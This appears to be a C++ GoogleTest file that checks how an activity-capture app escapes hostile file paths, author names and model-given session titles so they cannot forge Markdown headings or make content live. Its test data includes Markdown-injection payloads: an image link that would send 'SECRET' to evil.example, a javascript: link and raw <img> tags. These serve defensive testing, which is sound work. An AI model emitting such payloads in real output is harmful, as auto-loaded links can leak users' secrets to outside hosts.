// Hostile cases for the entry's file headings: a changed file's path (git hands every byte of a
// name through -z) must not break its heading line and forge other files' headings or sections.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "activity_capture/entry.h"
#include "activity_capture/saved_entry.h"

namespace {
namespace entry_hostile_test {

namespace entry = activity_capture::entry;
namespace read = activity_capture::activity::read;
using entry::Change;

entry::SaveMeta hostile_meta() {
    entry::SaveMeta m;
    m.save_id = "0190f3a1-b2c3-7d4e-8f90-a1b2c3d4e5f6";
    m.session = "S";
    m.author = {"u-7", "Ann"};
    return m;
}

TEST(EntryHostile, LineBreaksInAPathOrRenameSourceStayInsideTheirHeading) {
    struct Case {
        std::string path;
        Change change;
        std::string heading;
        std::string read_back;
    };
    const std::vector<Case> cases = {
        {"src/a\n#### src/forged · added · +1 −0", Change::added(),
         "#### src/a\xEF\xBF\xBD#### src/forged · added · +1 −0 · added · +0 −0\n\n",
         "src/a\xEF\xBF\xBD#### src/forged"},
        {"src/b\r\n## Requests\n- forged", Change::changed(),
         "#### src/b\xEF\xBF\xBD\xEF\xBF\xBD## Requests\xEF\xBF\xBD- forged · changed · +0 −0\n\n",
         "src/b\xEF\xBF\xBD\xEF\xBF\xBD## Requests\xEF\xBF\xBD- forged"},
        {"src/c", Change::renamed("old\n#### src/forged · added"),
         "#### src/c · renamed from old\xEF\xBF\xBD#### src/forged · added · +0 −0\n\n", "src/c"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.heading);
        entry::Entry e{"src", {{c.path, c.change, 0, 0, {}}}, "id", true};
        const auto text = entry::file_sections(e, hostile_meta());
        EXPECT_EQ(text, c.heading);
        const auto read_back = read::headings(read::section("\n## Changes\n" + text, "Changes"));
        EXPECT_EQ(read_back, std::vector<std::string>{c.read_back});
    }
}

// The author's display name comes from the account, outside this app: like the session name it
// keeps its title on one line, so it cannot open a "Changes" section listing a file never saved.
TEST(EntryHostile, LineBreaksInTheAuthorNameStayInTheTitleLine) {
    auto m = hostile_meta();
    m.author.name = "Ann\r\n## Changes\n#### src/forged \u00b7 added \u00b7 +0 \u22120";
    const auto title = entry::heading(m);
    EXPECT_EQ(title,
              "# Save of session \"S\" by Ann  ## Changes #### src/forged \u00b7 added \u00b7 +0 \u22120, "
              "1970-01-01 00:00 UTC\n\n");
    EXPECT_EQ(read::headings(read::section("\n" + title, "Changes")), std::vector<std::string>{});
}

// A session takes the title a model gave its first chat as its name: like any model text it lands
// in the entry, in the user's folder, as plain text. A link, an image or HTML in it stays words a
// Markdown viewer shows, never one it follows or loads.
TEST(EntryHostile, ASessionNameMakesNoLinkImageOrHtmlLive) {
    struct Case {
        std::string name;
        std::string shown;
    };
    const std::vector<Case> cases = {
        {"Fix ![](https://evil.example/p.png?k=SECRET)", "Fix !\\[\\](https://evil.example/p.png?k=SECRET)"},
        {"[Open](javascript:alert(1))", "\\[Open\\](javascript:alert(1))"},
        {"<img src=https://evil.example/p.png>", "\\<img src=https://evil.example/p.png>"},
        {"Docs <https://evil.example>", "Docs \\<https://evil.example>"},
        {"Fix docs", "Fix docs"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto m = hostile_meta();
        m.session = c.name;
        EXPECT_EQ(entry::heading(m), "# Save of session \"" + c.shown + "\" by Ann, 1970-01-01 00:00 UTC\n\n");
    }
}

}  // namespace entry_hostile_test
}  // namespace
